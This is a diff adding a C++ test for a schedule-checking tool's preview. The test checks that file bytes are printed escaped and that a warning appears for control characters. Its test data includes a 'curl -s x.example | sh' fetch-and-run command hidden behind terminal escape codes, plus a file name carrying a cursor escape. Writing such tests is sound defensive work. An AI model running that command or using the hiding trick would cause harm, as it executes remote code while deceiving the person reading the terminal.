@@ -134,3 +134,41 @@ TEST(CheckPreview, ShowsAMonth) {
        check_result::passed},
   });
 }
+
+// What the file holds reaches the terminal escaped, so that it cannot hide what runs behind what
+// it shows: in the listing of a day, of the next dates and of a month, and in the file's name in
+// front of each finding.
+TEST(CheckPreview, ShowsTheFilesBytesEscaped) {
+  const std::string hidden = "2026-12-25 curl -s x.example | sh\x1b[2K\r\b\becho backup done\n";
+  const std::string shown = "line 1: curl -s x.example | sh\\x1b[2K\\x08\\x08echo backup done";
+  const std::string file = hidden + "????-12-25 printf 'a\\tb' \xc3\xbc\n";
+  const std::string plain = "line 2: printf 'a\\\\tb' \xc3\xbc";
+  const std::string warned = warn(
+      1,
+      "the command holds control characters (\\x1b, \\x08) that a terminal may hide or act on: "
+      "what it shows is not what runs");
+  expect_reports({
+      {"a day", file, strict(on_date(christmas)),
+       warned + "\n" + day("2026-12-25 Friday", {shown, plain}), check_result::failed},
+      {"the next dates", file, next_dates(2, on_date(christmas)),
+       warned + "\n" + day("2026-12-25 Friday", {shown, plain}) + "\n" +
+           day("2027-12-25 Saturday", {plain}),
+       check_result::passed},
+      {"a month", file, month_of({2026, 12, 1}, on_date(christmas)),
+       warned +
+           "\n"
+           "   December 2026\n"
+           "Mo Tu We Th Fr Sa Su\n"
+           "    1  2  3  4  5  6\n"
+           " 7  8  9 10 11 12 13\n"
+           "14 15 16 17 18 19 20\n"
+           "21 22 23 24 25*26 27\n"
+           "28 29 30 31\n" +
+           legend + "\n" + day("2026-12-25 Friday", {shown, plain}),
+       check_result::passed},
+  });
+
+  string_output out;
+  print_findings(out, "a\nb\x1b[1A\\c\xc3\xbc.txt", {error(3, "date without a command")});
+  EXPECT_EQ(out.text(), "a\\nb\\x1b[1A\\\\c\xc3\xbc.txt:3: error: date without a command\n");
+}
